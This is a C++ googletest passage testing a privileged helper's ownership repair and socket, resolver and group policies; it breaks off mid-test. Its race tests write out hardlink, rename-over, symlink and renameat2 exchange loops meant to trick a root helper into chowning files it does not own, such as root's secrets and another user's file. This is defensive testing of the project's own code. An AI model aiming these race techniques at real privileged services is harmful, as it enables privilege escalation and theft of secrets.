// the homes' file system: root's file that members may read and write (so
// the kernel lets them link it), root's directory, the owner's file, and a
// shared directory of the group (writable, no sticky bit) holding root's
// secret.
struct Outside {
    std::filesystem::path victim, alices, rootdir, team;
};

void touch(const std::filesystem::path& p) {
    const int fd = ::open(p.c_str(), O_WRONLY | O_CREAT | O_CLOEXEC, 0644);
    if (fd >= 0) {
        ::close(fd);
    }
}

void exchange(const std::filesystem::path& a, const std::filesystem::path& b) {
    (void)::renameat2(AT_FDCWD, a.c_str(), AT_FDCWD, b.c_str(), RENAME_EXCHANGE);
}

// One row: the attacker's swap, `step` run in a loop in the directory `w`
// (after `prepare` once), both as the attacker. `where` is that directory:
// "" the data directory itself (the caddy directory's own name is swapped
// there); "caddy", "caddy/data/certificates" and "caddy/data/certificates/a"
// directories of root's in the
// tree that others may write (with `owned`, a directory of the attacker's
// there, as a repair cut short leaves it).
struct SwapRow {
    std::string what;
    const Who* attacker;
    std::string where;
    std::function<void(const std::filesystem::path& w)> prepare;
    std::function<void(const std::filesystem::path& w)> step;
    std::string request = "caddy";
    bool owned = false;
    int calls = 2000;
    // What root left in the caddy directory besides the fixture's files,
    // planted as root before the helper starts, and what of it must end as
    // root's ("." the caddy directory itself) or as the attacker's.
    std::function<void(const std::filesystem::path& caddy)> plant = [](const std::filesystem::path&) {};
    std::vector<std::string> roots = {};
    std::vector<std::string> attackers = {};
};

// Root's tree as an administrator's `sudo cp -a` leaves it (a disk's block
// device node, a memory device's character node, a FIFO, a host key),
// `depth` directories down from `top`.
void plant_device_tree(const std::filesystem::path& top, const std::string& depth) {
    const auto dir = top / depth;
    std::filesystem::create_directories(dir);
    write_text(dir / "ssh_host_ed25519_key", "PRIVATE HOST KEY");
    ::chmod((dir / "ssh_host_ed25519_key").c_str(), 0600);
    EXPECT_EQ(::mknod((dir / "sda").c_str(), S_IFBLK | 0600, makedev(8, 0)), 0);
    EXPECT_EQ(::mknod((dir / "mem").c_str(), S_IFCHR | 0600, makedev(1, 1)), 0);
    EXPECT_EQ(::mkfifo((dir / "initctl").c_str(), 0600), 0);
}

// The caddy directory root's Caddy of an older install wrote: its
// documents, the root certificate's copy, its storage (the local
// authority's key among them, and its locks' directory), the home it was
// given and its admin socket.
void plant_older_install(const std::filesystem::path& caddy) {
    for (const auto* name : {"config.json", "config.last_good.json", "bootstrap.json", "root-ca.crt",
                             "data/pki/authorities/local/root.crt", "data/pki/authorities/local/root.key",
                             "data/certificates/local/app.test/app.test.crt", "home/.config/caddy/autosave.json"}) {
        write_text(caddy / name, "root's Caddy wrote this");
    }
    ::chmod((caddy / "data/pki/authorities/local/root.key").c_str(), 0600);
    std::filesystem::create_directories(caddy / "data/locks");
    const int sock = ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_un addr{};
    addr.sun_family = AF_UNIX;
    const std::string path = (caddy / "admin.sock").string();
    ASSERT_LT(path.size(), sizeof(addr.sun_path));
    std::memcpy(addr.sun_path, path.c_str(), path.size() + 1);
    EXPECT_EQ(::bind(sock, reinterpret_cast<const sockaddr*>(&addr), sizeof(addr)), 0);
    ::close(sock);
}

std::vector<SwapRow> swap_rows(const Outside& o) {
    namespace fs = std::filesystem;
    using Step = std::function<void(const fs::path& w)>;
    const auto rename_over = [](const fs::path& target) -> Step {
        return [target](const fs::path& w) {
            touch(w / "own");
            (void)::rename((w / "own").c_str(), (w / "f").c_str());
            (void)::link(target.c_str(), (w / "lnk").c_str());
            (void)::rename((w / "lnk").c_str(), (w / "f").c_str());
        };
    };
    const Step unlink_and_link = [o](const fs::path& w) {
        (void)::unlink((w / "f").c_str());
        (void)::link(o.victim.c_str(), (w / "f").c_str());
        (void)::unlink((w / "f").c_str());
        touch(w / "f");
    };
    const auto mine_and_link = [](const fs::path& target) -> Step {
        return [target](const fs::path& w) {
            touch(w / "mine");
            (void)::link(target.c_str(), (w / "link").c_str());
        };
    };
    const Step swap_file = [](const fs::path& w) { exchange(w / "mine", w / "link"); };
    const Step dirs_and_links = [o](const fs::path& w) {
        fs::create_directories(w / "d");
        touch(w / "d/own");
        fs::create_directories(w / "e");
        (void)::link(o.victim.c_str(), (w / "e/link").c_str());
        (void)::symlink(o.rootdir.c_str(), (w / "e/sym").c_str());
        (void)::symlink(o.rootdir.c_str(), (w / "s").c_str());
    };
    const Step move_secret_in_and_out = [o](const fs::path& w) {
        (void)::rename((o.team / "secret.conf").c_str(), (w / "secret.conf").c_str());
        (void)::rename((w / "secret.conf").c_str(), (o.team / "secret.conf").c_str());
    };
    const Step nothing = [](const fs::path&) {};

    std::vector<SwapRow> rows;
    for (const std::string where : {"caddy", "caddy/data/certificates", "caddy/data/certificates/a"}) {
        rows.push_back({"rename over, in " + where, &kOwner, where, nothing, rename_over(o.victim)});
        rows.push_back({"unlink and link, in " + where, &kOwner, where, nothing, unlink_and_link, "caddy", false, 500});
        rows.push_back({"exchange a file, in " + where, &kOwner, where, mine_and_link(o.victim), swap_file});
        rows.push_back({"exchange a directory and a link, in " + where, &kOwner, where, dirs_and_links,
                        [](const fs::path& w) { exchange(w / "d", w / "s"); }});
        rows.push_back({"exchange two directories, in " + where, &kOwner, where, dirs_and_links,
                        [](const fs::path& w) { exchange(w / "d", w / "e"); }});
    }
    rows.push_back({"rename over, in its own directory in the tree", &kOwner, "caddy/data/certificates", nothing,
                    rename_over(o.victim), "caddy", true});
    rows.push_back({"exchange the caddy directory and a link", &kOwner, "",
                    [o](const fs::path& w) { (void)::symlink(o.rootdir.c_str(), (w / "s").c_str()); },
                    [](const fs::path& w) { exchange(w / "caddy", w / "s"); }});
    rows.push_back({"exchange the caddy directory and a directory of links", &kOwner, "", dirs_and_links,
                    [](const fs::path& w) { exchange(w / "caddy", w / "e"); }});
    // A directory the member marks as its data directory, and root's secret
    // moved in from the shared directory, asked for as the directory itself
    // or as its caddy directory.
    rows.push_back(
        {"a marked directory holding a secret moved in", &kOwner, "", nothing, move_secret_in_and_out, "", false, 500});
    rows.push_back({"a marked directory's caddy directory holding a secret moved in", &kOwner, "caddy", nothing,
                    move_secret_in_and_out, "caddy", true, 500});
    // The second member against the owner's file.
    rows.push_back({"rename over the owner's file, in caddy/data/certificates", &kMember, "caddy/data/certificates",
                    nothing, rename_over(o.alices)});
    rows.push_back({"exchange the owner's file, in caddy/data/certificates", &kMember, "caddy/data/certificates",
                    mine_and_link(o.alices), swap_file});
    // A root tree an administrator copied into the member's directory,
    // renamed to caddy by the member: nothing in it is Caddy's kind of
    // file all through, so all of it stays root's, wherever its device
    // nodes and FIFO lie.
    const std::vector<std::string> device_tree = {"sda", "mem", "initctl", "ssh_host_ed25519_key"};
    for (const std::string depth : {"", "data/certificates/local/ssh"}) {
        std::vector<std::string> kept = {".", "data/certificates/site.crt"};
        for (const auto& name : device_tree) {
            kept.push_back(depth.empty() ? name : depth + "/" + name);
        }
        rows.push_back({"a copied root tree with device nodes and a FIFO" + (depth.empty() ? "" : " in " + depth),
                        &kOwner, "", nothing, nothing, "caddy", false, 20,
                        [depth](const fs::path& caddy) { plant_device_tree(caddy, depth); }, kept});
    }
    // What an older install's Caddy wrote is handed over whole: directories,
    // regular files (its key of 0600 too) and its admin socket; and with a
    // FIFO among them, none of it is.
    const std::vector<std::string> older = {".",
                                            "config.json",
                                            "config.last_good.json",
                                            "bootstrap.json",
                                            "root-ca.crt",
                                            "admin.sock",
                                            "data",
                                            "data/locks",
                                            "data/pki/authorities/local/root.key",
                                            "data/certificates/local/app.test/app.test.crt",
                                            "home/.config/caddy/autosave.json",
                                            "data/certificates/site.crt"};
    rows.push_back({"an older install's caddy directory", &kOwner, "", nothing, nothing, "caddy", false, 20,
                    plant_older_install, {}, older});
    std::vector<std::string> older_kept = older;
    older_kept.push_back("data/certificates/local/initctl");
    rows.push_back({"an older install's caddy directory holding a FIFO", &kOwner, "", nothing, nothing, "caddy", false,
                    20,
                    [](const fs::path& caddy) {
                        plant_older_install(caddy);
                        EXPECT_EQ(::mkfifo((caddy / "data/certificates/local/initctl").c_str(), 0600), 0);
                    },
                    older_kept});
    return rows;
}

class OwnershipRepairSwapTest : public HelperPolicyTest, public ::testing::WithParamInterface<std::size_t> {};

// Whatever a member swaps, links or moves while its daemon's repair runs,
// wherever in the tree it may write, no file outside the data directory
// changes owner: a repair re-owns only what root left in the caddy directory.
// The attacker's swap runs in a loop in a process of its own while another
// of its processes, holding the data directory's lock as the daemon does,
// asks for the repair again and again.
TEST_P(OwnershipRepairSwapTest, NoFileOutsideTheDataDirectoryChangesOwner) {
    if (!can_make_mount_namespace()) {
        GTEST_SKIP() << "cannot create a mount namespace here (needs root and unshare)";
    }
    namespace fs = std::filesystem;
    const Outside outside{tmp_ / "home/shared/victim", tmp_ / "home/shared/alices", tmp_ / "home/shared/rootdir",
                          tmp_ / "home/team"};
    for (const auto& [path, uid, mode] :
         {std::tuple{outside.victim, uid_t{0}, 0666}, std::tuple{outside.alices, kOwner.uid, 0666},
          std::tuple{outside.team / "secret.conf", uid_t{0}, 0600}, std::tuple{outside.rootdir / "inner", uid_t{0}, 0644}}) {
        write_text(path, "outside");
        ::chmod(path.c_str(), mode);
        ::chown(path.c_str(), uid, uid);
    }
    ::chown(outside.team.c_str(), 0, kTolvexGid);
    ::chmod(outside.team.c_str(), 02775);
    const SwapRow row = swap_rows(outside).at(GetParam());
    SCOPED_TRACE(row.attacker->name + ": " + row.what);

    // The attacker's data directory, and in it root's caddy directory as an
    // older install left it, with directories of root's that others may
    // write where the attacker swaps.
    const auto data_dir = own_data_dir(*row.attacker, "race");
    write_text(data_dir / "caddy/data/certificates/site.crt", "root's");
    row.plant(data_dir / "caddy");
    const fs::path w = data_dir / row.where;
    if (!row.where.empty()) {
        fs::create_directories(w);
        // Below the top and the storage, which hold only the names of
        // Caddy's directories.
        for (auto p = w; p != data_dir / "caddy/data" && p != data_dir / "caddy" && p != data_dir;
             p = p.parent_path()) {
            write_text(p / "cert.pem", "root's");
        }
        ::chmod(w.c_str(), 0777);
        if (row.owned) {
            ::chown(w.c_str(), row.attacker->uid, row.attacker->gid);
            ::chmod(w.c_str(), 0755);
        }
    }
    start_in_mount_namespace("true");
    ASSERT_TRUE(helper_ && helper_->running());

    // Every inode on the homes' file system outside the data directory,
    // with its owner, wherever its names are now.
    const auto owners = [&](const fs::path& skipped) {
        std::map<ino_t, std::pair<uid_t, gid_t>> out;
        for (auto it = fs::recursive_directory_iterator(tmp_ / "home"); it != fs::recursive_directory_iterator(); ++it) {
            if (it->path() == skipped) {
                it.disable_recursion_pending();
                continue;
            }
            struct stat st {};
            if (::lstat(it->path().c_str(), &st) == 0) {
                out[st.st_ino] = {st.st_uid, st.st_gid};
            }
        }
        return out;
    };
    const auto before = owners(data_dir);
    auto* swaps = static_cast<std::atomic<long>*>(
        ::mmap(nullptr, sizeof(std::atomic<long>), PROT_READ | PROT_WRITE, MAP_SHARED | MAP_ANONYMOUS, -1, 0));
    ASSERT_NE(swaps, MAP_FAILED);
    swaps->store(0);

    int ready[2];
    ASSERT_EQ(::pipe2(ready, O_CLOEXEC), 0);
    const pid_t swapper = ::fork();
    if (swapper == 0) {
        ::close(ready[0]);
        if (!become(*row.attacker)) {
            ::_exit(3);
        }
        row.prepare(w);
        (void)::write(ready[1], "x", 1);
        ::close(ready[1]);
        for (;;) {
            row.step(w);
            swaps->fetch_add(1);
        }
    }
    ::close(ready[1]);
    char byte = 0;
    EXPECT_EQ(::read(ready[0], &byte, 1), 1);
    ::close(ready[0]);

    int result[2];
    ASSERT_EQ(::pipe2(result, O_CLOEXEC), 0);
    const pid_t client = ::fork();
    if (client == 0) {
        ::close(result[0]);
        if (!become(*row.attacker) || !hold_flock(data_dir / "daemon.lock")) {
            ::_exit(3);
        }
        // Four connections at a time, all from this process: the one
        // holding the lock.
        const auto request = Request::chown_tolvex_data_dir((data_dir / row.request).string(), row.attacker->uid);
        std::atomic<int> answered{0};
        std::vector<std::thread> callers;
        for (int t = 0; t < 4; ++t) {
            callers.emplace_back([&, t] {
                for (int n = t; n < row.calls; n += 4) {
                    if (helper_protocol::call(socket_, request, 10000ms).has_value()) {
                        answered.fetch_add(1);
                    }
                }
            });
        }
        for (auto& c : callers) {
            c.join();
        }
        const int total = answered.load();
        (void)::write(result[1], &total, sizeof(total));
        ::_exit(0);
    }
    ::close(result[1]);
    int answered = 0;
    EXPECT_EQ(::read(result[0], &answered, sizeof(answered)), static_cast<ssize_t>(sizeof(answered)));
    ::close(result[0]);
    int status = 0;
    ::waitpid(client, &status, 0);
    ::kill(swapper, SIGKILL);
    ::waitpid(swapper, nullptr, 0);
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    EXPECT_EQ(answered, row.calls);
    EXPECT_GT(swaps->load(), 0) << "the swap never ran";

    // The one assertion: every inode outside the data directory keeps its
    // owner.
    const auto after = owners(fs::path());
    for (const auto& [ino, owner] : before) {
        const auto now = after.find(ino);
        if (now != after.end()) {
            EXPECT_EQ(now->second, owner) << "inode " << ino << " changed owner after " << row.calls << " calls and "
                                          << swaps->load() << " swaps";
        }
    }
    // And inside it, only what the repair's rule allows.
    for (const auto& [names, uid] : {std::pair{&row.roots, uid_t{0}}, std::pair{&row.attackers, row.attacker->uid}}) {
        for (const auto& name : *names) {
            EXPECT_EQ(owner_of(data_dir / "caddy" / name), uid) << name;
        }
    }
    ::munmap(swaps, sizeof(std::atomic<long>));
}

INSTANTIATE_TEST_SUITE_P(Swaps, OwnershipRepairSwapTest, ::testing::Range(std::size_t{0}, swap_rows({}).size()),
                         [](const ::testing::TestParamInfo<std::size_t>& info) {
                             const std::string what = swap_rows({}).at(info.param).what;
                             std::string name;
                             for (const char c : what) {
                                 name += std::isalnum(static_cast<unsigned char>(c)) != 0 ? c : '_';
                             }
                             return name;
                         });

// A caddy directory of the member's own, as its daemon makes it, with what a
// run as root left below it: the repair looks into the member's own
// directories, and answers a success only when nothing of root's stayed;
// otherwise it names what stayed, and what it could not take keeps its
// owner. Beside them, the member's own tree and an older install's caddy
// directory of root's, which are repaired.
TEST_F(HelperPolicyTest, ARepairOfTheMembersOwnCaddyDirectorySaysWhatOfRootsStayed) {
    namespace fs = std::filesystem;
    struct Row {
        std::string what;
        // Planted as root in the caddy directory, which is then made the
        // member's (with `members_top`) along with every entry named in
        // `members`.
        std::function<void(const fs::path& caddy)> plant;
        bool members_top;
        std::vector<std::string> members;
        std::string expect; // "ok", or what the refusal names
        std::vector<std::string> roots_after;
    };
    const std::vector<Row> rows = {
        {"root's data tree below the member's caddy directory", plant_older_install, true,
         {"config.json", "config.last_good.json", "bootstrap.json", "root-ca.crt", "admin.sock", "home",
          "home/.config", "home/.config/caddy", "home/.config/caddy/autosave.json"},
         "/caddy/data: refusing a file of root's in a directory of the connecting user's",
         {"data", "data/pki/authorities/local/root.key"}},
        {"root's file in the member's caddy directory",
         [](const fs::path& caddy) { write_text(caddy / "config.json", "root's"); }, true, {},
         "/caddy/config.json: refusing a file of root's in a directory of the connecting user's", {"config.json"}},
        {"root's key deep in the member's own data tree",
         [](const fs::path& caddy) {
             write_text(caddy / "data/pki/authorities/local/root.key", "root's");
         },
         true, {"data", "data/pki", "data/pki/authorities"},
         "/caddy/data/pki/authorities/local: refusing a file of root's in a directory of the connecting user's",
         {"data/pki/authorities/local", "data/pki/authorities/local/root.key"}},
        {"the member's own tree",
         [](const fs::path& caddy) { write_text(caddy / "data/certificates/x", "the member's"); }, true,
         {"data", "data/certificates", "data/certificates/x"}, "ok", {}},
        {"an older install's caddy directory of root's", plant_older_install, false, {}, "ok", {}},
    };
    start();
    for (const auto& row : rows) {
        SCOPED_TRACE(row.what);
        const auto data_dir = own_data_dir(kOwner);
        const auto caddy = data_dir / "caddy";
        fs::remove_all(caddy);
        fs::create_directories(caddy);
        row.plant(caddy);
        if (row.members_top) {
            ::chown(caddy.c_str(), kOwner.uid, kOwner.gid);
        }
        for (const auto& name : row.members) {
            ::lchown((caddy / name).c_str(), kOwner.uid, kOwner.gid);
        }
        const auto owners = [&] {
            std::map<std::string, uid_t> out;
            for (auto it = fs::recursive_directory_iterator(caddy); it != fs::recursive_directory_iterator(); ++it) {
                out[fs::relative(it->path(), caddy).string()] = owner_of(it->path());
            }
            return out;
        };
        const auto before = owners();
        const std::string got = outcome(kOwnersDaemon, Request::chown_tolvex_data_dir(caddy.string(), kOwner.uid));
        if (row.expect == "ok") {
            EXPECT_EQ(got, "ok");
            for (const auto& [name, uid] : owners()) {
                EXPECT_EQ(uid, kOwner.uid) << name;
            }
            EXPECT_EQ(owner_of(caddy), kOwner.uid);
        } else {
            EXPECT_THAT(got, HasSubstr(row.expect));
            EXPECT_EQ(owners(), before) << "refused whole: nothing changed owner";
        }
        for (const auto& name : row.roots_after) {
            EXPECT_EQ(owner_of(caddy / name), 0u) << name << " stays root's";
        }
    }
}

// A caddy directory of root's is handed over only when its top, and Caddy's
// home and storage in it, hold what the proxy's directory ever held: a tree an
// administrator copied with `cp -a` (nothing in it but directories and
// regular files) and the member renamed to caddy stays root's whole, and the
// answer names the entry that gave it away. Beside them, what an older
// install left, in the shapes it took, is repaired.
TEST_F(HelperPolicyTest, ARootTreeRenamedToCaddyIsTakenOnlyWithTheProxysNamesAtItsTopAndInItsHome) {
    namespace fs = std::filesystem;
    const auto ssh_copy = [](const fs::path& caddy) {
        for (const auto& [name, mode] : {std::pair{"ssh_host_ed25519_key", 0600}, std::pair{"ssh_host_ed25519_key.pub", 0644},
                                         std::pair{"sshd_config", 0644}, std::pair{"shadow", 0600},
                                         std::pair{"sshd_config.d/local.conf", 0600}}) {
            write_text(caddy / name, "root's secret");
            ::chmod((caddy / name).c_str(), mode);
        }
    };
    struct Row {
        std::string what;
        std::function<void(const fs::path& caddy)> plant;
        std::string expect; // "ok", or what the refusal says
    };
    const std::vector<Row> rows = {
        {"a copy of /etc/ssh", ssh_copy,
         "/caddy: refusing a directory of root's holding "},
        {"a copy of /etc/ssh beside the proxy's names",
         [&](const fs::path& caddy) {
             plant_older_install(caddy);
             ssh_copy(caddy);
         },
         "/caddy: refusing a directory of root's holding "},
        {"one file of another name among the proxy's",
         [](const fs::path& caddy) {
             plant_older_install(caddy);
             write_text(caddy / "shadow", "root's secret");
         },
         "/caddy: refusing a directory of root's holding shadow, which is none of the caddy directory's own names"},
        {"Caddy's names from other places, which no install put here",
         [](const fs::path& caddy) {
             write_text(caddy / "config/caddy/autosave.json", "root's");
             write_text(caddy / "Caddyfile", "root's");
         },
         "/caddy: refusing a directory of root's holding "},
        {"a temporary file of another name",
         [](const fs::path& caddy) { write_text(caddy / ".shadow.12-0.tmp", "root's secret"); },
         "/caddy: refusing a directory of root's holding .shadow.12-0.tmp"},
        {"a copy of a user's .ssh with its parents, which holds only home at its top",
         [](const fs::path& caddy) {
             write_text(caddy / "home/bob/.ssh/id_ed25519", "bob's secret");
             ::chmod((caddy / "home/bob/.ssh/id_ed25519").c_str(), 0600);
         },
         "/caddy/home: refusing a directory of root's holding bob, which is none of the caddy/home directory's own "
         "names"},
        {"a user's .ssh beside Caddy's own in its home",
         [](const fs::path& caddy) {
             plant_older_install(caddy);
             write_text(caddy / "home/.ssh/id_ed25519", "root's secret");
         },
         "/caddy/home: refusing a directory of root's holding .ssh, which is none of the caddy/home directory's own "
         "names"},
        {"a copy of /data with its parents, which holds only data at its top",
         [](const fs::path& caddy) {
             write_text(caddy / "data/etc/shadow", "root's secret");
             ::chmod((caddy / "data/etc/shadow").c_str(), 0600);
         },
         "/caddy/data: refusing a directory of root's holding etc, which is none of the caddy/data directory's own "
         "names"},
        {"a secret beside Caddy's own in its storage",
         [](const fs::path& caddy) {
             plant_older_install(caddy);
             write_text(caddy / "data/shadow", "root's secret");
         },
         "/caddy/data: refusing a directory of root's holding shadow, which is none of the caddy/data directory's own "
         "names"},
        {"an older install's caddy directory", plant_older_install, "ok"},
        {"an older install's storage with every name Caddy's file storage keeps there",
         [](const fs::path& caddy) {
             plant_older_install(caddy);
             for (const auto* name : {"data/locks/issue_cert_app.test.lock", "data/acme/acme.example/users/a/a.key",
                                      "data/ocsp/app.test-0123", "data/challenge_tokens/app.test.json",
                                      "data/last_clean.json", "data/instance.uuid"}) {
                 write_text(caddy / name, "root's Caddy wrote this");
             }
         },
         "ok"},
        {"an older install's Caddy home with every directory Caddy and its library keep there",
         [](const fs::path& caddy) {
             plant_older_install(caddy);
             for (const auto* name : {"home/.local/share/caddy/instance.uuid", "home/.cache/caddy/x",
                                      "home/.step/certs/root_ca.crt"}) {
                 write_text(caddy / name, "root's Caddy wrote this");
             }
         },
         "ok"},
        {"an older install's caddy directory with a document's write cut short",
         [](const fs::path& caddy) {
             plant_older_install(caddy);
             write_text(caddy / ".config.json.4242-3.tmp", "root's Caddy wrote this");
         },
         "ok"},
        {"an older install that had only begun",
         [](const fs::path& caddy) { write_text(caddy / "data/pki/authorities/local/root.crt", "root's"); }, "ok"},
        {"an empty caddy directory of root's", [](const fs::path&) {}, "ok"},
    };
    start();
    for (const auto& row : rows) {
        SCOPED_TRACE(row.what);
        const auto data_dir = own_data_dir(kOwner);
        const auto caddy = data_dir / "caddy";
        fs::remove_all(caddy);
        fs::create_directories(caddy);
        row.plant(caddy);
        std::vector<fs::path> all = {caddy};
        for (auto it = fs::recursive_directory_iterator(caddy); it != fs::recursive_directory_iterator(); ++it) {
            all.push_back(it->path());
        }
        const std::string got = outcome(kOwnersDaemon, Request::chown_tolvex_data_dir(caddy.string(), kOwner.uid));
        const uid_t owner = row.expect == "ok" ? kOwner.uid : 0;
        if (row.expect == "ok") {
            EXPECT_EQ(got, "ok");
        } else {
            EXPECT_THAT(got, HasSubstr(row.expect));
        }
        for (const auto& p : all) {
            EXPECT_EQ(owner_of(p), owner) << p;
        }
    }
}

// A file system mounted at the repaired path, or on the way to it, is not
// the home's: the request is refused and the mounted files keep their owner.
// One mounted below the path is left out of the repair.
TEST_F(HelperPolicyTest, OwnershipRepairStopsAtAMount) {
    if (!can_make_mount_namespace()) {
        GTEST_SKIP() << "cannot create a mount namespace here (needs root and unshare)";
    }
    const auto data_dir = own_data_dir(kOwner);
    const auto second = own_data_dir(kOwner, "second");
    // A shared tree of root's, mounted (in the helper's namespace only) at
    // the data directory's caddy directory, at a directory on the way to a
    // path, and below a repaired caddy directory.
    const auto team = tmp_ / "srv/teamdata";
    write_text(team / "sub/f", "the team's");
    const std::vector<std::filesystem::path> mount_points = {data_dir / "caddy", data_dir / "share",
                                                             second / "caddy/data"};
    std::string mounts;
    for (const auto& dir : mount_points) {
        std::filesystem::create_directories(dir);
        mounts += fmt::format("mount --bind {} {} && ", team.string(), dir.string());
    }
    write_text(second / "caddy/config.json", "root wrote this");
    start_in_mount_namespace(mounts + "true");
    ASSERT_TRUE(helper_ && helper_->running());

    EXPECT_THAT(outcome(kOwnersDaemon, Request::chown_tolvex_data_dir((data_dir / "caddy").string(), kOwner.uid)),
                HasSubstr("caddy is not on the file system of the connecting user's home"));
    EXPECT_THAT(outcome(kOwner, Request::chown_tolvex_data_dir((data_dir / "share/sub").string(), kOwner.uid)),
                HasSubstr("share/sub is not on the file system of the connecting user's home"));
    for (const auto& p : {team, team / "sub", team / "sub/f"}) {
        EXPECT_EQ(owner_of(p), 0u) << p;
    }
    EXPECT_EQ(outcome(kOwnersSecondDaemon, Request::chown_tolvex_data_dir((second / "caddy").string(), kOwner.uid)),
              "ok");
    EXPECT_EQ(owner_of(second / "caddy/config.json"), kOwner.uid);
    EXPECT_EQ(owner_of(team / "sub/f"), 0u) << "the mount below was left out";
}

// A port goes whole to the member holding the front. While the owner's
// daemon holds its socket for 443 (asked for as IPv4, as the daemon asks),
// that socket takes IPv6 clients too, and no one is handed either family's
// socket for the port; the other port, and the port once let go, are
// handed as before.
TEST_F(HelperPolicyTest, APortsSocketGoesToTheFrontsHolderForBothFamilies) {
    if (!can_make_network_namespace()) {
        GTEST_SKIP() << "cannot create a network namespace here (needs root, unshare and ip)";
    }
    start(/*own_network=*/true);
    int ready[2];
    int done[2];
    ASSERT_EQ(::pipe2(ready, O_CLOEXEC), 0);
    ASSERT_EQ(::pipe2(done, O_CLOEXEC), 0);
    const pid_t holder = ::fork();
    if (holder == 0) {
        ::close(ready[0]);
        ::close(done[1]);
        if (!become(kOwner)) {
            ::_exit(3);
        }
        auto reply = helper_protocol::call(socket_, Request::open_listening_socket(2, 443), 10000ms);
        const char got = reply && reply->fd.valid() ? 1 : 0;
        (void)::write(ready[1], &got, 1);
        char byte = 0;
        (void)::read(done[0], &byte, 1); // holds the socket until the test is done with it
        ::_exit(0);
    }
    ::close(ready[1]);
    ::close(done[0]);
    char got = 0;
    EXPECT_EQ(::read(ready[0], &got, 1), 1);
    ::close(ready[0]);
    EXPECT_EQ(got, 1) << "the owner's daemon was handed no socket";
    in_network_of(helper_->pid(), [&] {
        EXPECT_TRUE(connects(AF_INET, 443));
        EXPECT_TRUE(connects(AF_INET6, 443)) << "the holder's socket takes the IPv6 clients";
    });

    struct Row {
        std::string what;
        const Who* who;
        std::int64_t family;
        std::uint16_t port;
        std::string expect;
    };
    const std::string taken = "bind(port=443): Address already in use (errno 98)";
    const std::vector<Row> while_held = {
        {"another member asks for IPv6", &kMember, 30, 443, taken},
        {"another member asks for IPv4", &kMember, 2, 443, taken},
        {"the holder asks for IPv6 beside its socket", &kOwner, 30, 443, taken},
        {"another member asks for the other port", &kMember, 30, 80, "ok"},
    };
    for (const auto& row : while_held) {
        SCOPED_TRACE(row.what);
        EXPECT_EQ(outcome(*row.who, Request::open_listening_socket(row.family, row.port)), row.expect);
    }
    ::close(done[1]);
    int status = 0;
    ::waitpid(holder, &status, 0);
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    EXPECT_EQ(outcome(kMember, Request::open_listening_socket(30, 443)), "ok") << "once let go, the port is free";
}

// 7. A key given twice is refused, whichever value would have won.
TEST_F(HelperPolicyTest, ARequestRepeatingAKeyIsRefused) {
    start();
    for (const std::string& bad :
         {std::string(R"({"method":"ping","method":"installResolver","tld":"test","listenAddress":"127.0.0.1","port":5354})"),
          std::string(R"({"method":"installResolver","tld":"test","tld":"test","listenAddress":"127.0.0.1","port":5354})")}) {
        UniqueFd sock = test::connected_seqpacket(socket_);
        ASSERT_TRUE(sock);
        ASSERT_TRUE(helper_protocol::send_packet(sock.get(), bad, -1, 2000ms));
        auto packet = helper_protocol::receive_packet(sock.get(), 5000ms);
        ASSERT_TRUE(packet.has_value());
        const auto reply = helper_protocol::decode_status_reply(packet->bytes);
        ASSERT_TRUE(reply.has_value()) << packet->bytes;
        EXPECT_FALSE(reply->ok);
        EXPECT_THAT(reply->error.value_or(""), HasSubstr("Refusing to serve request: duplicate field `"));
    }
    EXPECT_FALSE(std::filesystem::exists(drop_in("test")));
}

// Port 53 keeps other users out only while the kernel reserves it: where
// net.ipv4.ip_unprivileged_port_start was lowered to it (as container
// runtimes do), any user binds the resolver's address before dnsmasq and
// answers everyone's names, so no member's drop-in may send them there.
TEST_F(HelperPolicyTest, NoDropInNamesTheResolverWhileAnyUserMayBindItsPort) {
    if (!can_make_network_namespace()) {
        GTEST_SKIP() << "cannot create a network namespace here (needs root, unshare and ip)";
    }
    struct Case {
        const char* lowest;
        bool served;
    };
    for (const Case c : {Case{"0", false}, Case{"53", false}, Case{"54", true}, Case{"1024", true}}) {
        SCOPED_TRACE(std::string("ip_unprivileged_port_start ") + c.lowest);
        helper_.reset();
        helper_.emplace(socket_, root_,
                        std::vector<std::string>{"unshare", "-n", "sh", "-c",
                                                 fmt::format("ip link set lo up && echo {} "
                                                             ">/proc/sys/net/ipv4/ip_unprivileged_port_start && "
                                                             "exec \"$0\" \"$@\"",
                                                             c.lowest)});
        const std::string got = outcome(kOwner, Request::install_resolver("test", "127.0.0.153", 53));
        if (c.served) {
            EXPECT_EQ(got, "ok");
            EXPECT_TRUE(std::filesystem::exists(drop_in("test")));
        } else {
            EXPECT_EQ(got, fmt::format("Refusing to write resolver file: any user of this machine can listen on port "
                                       "53 (net.ipv4.ip_unprivileged_port_start is {}), so every user's .test names "
                                       "would go to whoever answers on 127.0.0.153 first; the administrator can raise "
                                       "it above 53 (`sudo sysctl -w net.ipv4.ip_unprivileged_port_start=1024`)",
                                       c.lowest));
            EXPECT_FALSE(std::filesystem::exists(drop_in("test")));
        }
        std::filesystem::remove(drop_in("test"));
    }
}

// A socket whose mode was opened to everyone still serves no one outside the
// group: the helper checks each caller itself.
TEST_F(HelperPolicyTest, AnOpenedSocketStillRefusesUsersOutsideTheGroup) {
    start();
    ASSERT_EQ(::chmod(socket_.c_str(), 0666), 0);
    for (const auto& request : {Request::ping(), Request::open_listening_socket(2, 443),
                                Request::install_resolver("test", "127.0.0.1", 5354),
                                Request::fetch_helper_logs("2000-01-01T00:00:00Z")}) {
        const std::string got = outcome(kOutsider, request);
        EXPECT_THAT(got, HasSubstr("Refusing to serve uid 1502: the system helper " + std::string(kNotMember)));
    }
    EXPECT_FALSE(std::filesystem::exists(drop_in("test")));
    // Removing a user from the group takes effect at the next call.
    write_text(at("/etc/group"), fmt::format("tolvex:x:{}:alice\n", kTolvexGid));
    EXPECT_THAT(outcome(kMember, Request::ping()), HasSubstr("Refusing to serve uid 1501"));
    EXPECT_EQ(outcome(kOwner, Request::ping()), "ok");
}

// 6. A flood of connections from one member fills that member's slots only:
// the owner is still served at once.
TEST_F(HelperPolicyTest, AFloodFromOneMemberLeavesTheOwnerServed) {
    start();
    int ready[2];
    int release[2];
    ASSERT_EQ(::pipe2(ready, O_CLOEXEC), 0);
    ASSERT_EQ(::pipe2(release, O_CLOEXEC), 0);
    constexpr int kFlood = 80;
    const pid_t flooder = ::fork();
    if (flooder == 0) {
